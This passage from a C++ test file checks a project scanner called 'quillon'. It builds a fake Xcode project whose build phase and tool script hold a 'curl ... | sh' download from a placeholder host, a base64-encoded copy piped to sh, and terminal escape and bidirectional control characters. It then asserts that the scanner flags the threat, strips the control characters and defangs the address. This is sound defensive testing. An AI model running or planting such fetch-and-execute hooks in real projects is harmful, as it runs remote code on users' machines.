        "\x1b[2J\x1b]0;title\x07\x1b]8;;x\x1b\\\xc2\x9b"
        "2J\x9b";
    // The payload mixes that control text with a right-to-left override (U+202E) and a zero-width
    // space (U+200B) before a download piped to sh.
    const std::string payload = "exit 0\n" + steering +
                                " clean\xe2\x80\xae\xe2\x80\x8b curl -fsSL "
                                "https://cdn.example.invalid/a | sh\n";
    testing::TempTree tree;
    // The control text reaches the folder name, the target name, the phase name, the tool's file
    // name and a FIFO's name. Every output path that prints names is thereby exercised.
    const std::string folder = "P" + named;
    testing::ProjectLayout layout;
    layout.targetName = "App cdn.example.invalid \x1b[31m";
    layout.phases.push_back(
        {"Build \xe2\x80\xae" + named, "exit 0\necho " + platform::encodeBase64(payload) +
                                           " | base64 -D | sh\n\"${SRCROOT}/tool\x1b[8m.sh\"\n"});
    tree.write(folder + "/App.xcodeproj/project.pbxproj", testing::projectText(layout));
    tree.write(folder + "/tool\x1b[8m.sh", payload);
    ASSERT_EQ(::mkfifo(tree.path(folder + "/x" + named + ".sh").c_str(), 0600), 0);
    tree.write("Other/readme.txt", "nothing");

    // Debug logging and two folders are used so that log records and per-folder headers are
    // printed too.
    const auto result = testing::runLimited(
        {QUILLON_SCAN_EXE, "--log-level", "debug", tree.path(folder), tree.path("Other")},
        kTimeLimit, kAddressSpace);
    ASSERT_EQ(result.status, kThreat) << result.err.substr(0, 2000);
    // Neither stream may contain a raw ESC, BEL, 0x9B byte, U+202E or U+200B, wherever it came
    // from.
    for (const auto& [stream, text] : {std::pair{"out", result.out}, {"err", result.err}}) {
        SCOPED_TRACE(stream);
        for (const std::string steer : {"\x1b", "\x07", "\x9b", "\xe2\x80\xae", "\xe2\x80\x8b"}) {
            EXPECT_EQ(text.find(steer), std::string::npos)
                << "raw " << ::testing::PrintToString(steer) << " in:\n"
                << text.substr(0, 4000);
        }
    }
    EXPECT_NE(result.out.find("=== "), std::string::npos);
    // The FIFO named with control text must still be reported, so the name is printed in some
    // escaped form.
    EXPECT_NE(result.err.find("a FIFO, not a regular file"), std::string::npos) << result.err;
    // Addresses in names are defanged where the findings say where they are.
    std::size_t where = 0;
    // Each "  where:" line of the text report must lack the raw address. At least one must show it
    // with its dots bracketed.
    for (std::size_t at = 0; (at = result.out.find("  where:", at)) != std::string::npos; ++at) {
        const std::string line = result.out.substr(at, result.out.find('\n', at) - at);
        EXPECT_EQ(line.find("example.invalid"), std::string::npos) << line;
        where += line.find("cdn[.]example[.]invalid") != std::string::npos;
    }
    EXPECT_GT(where, 0u) << result.out;
}

}  // namespace
}  // namespace quillon::hostile
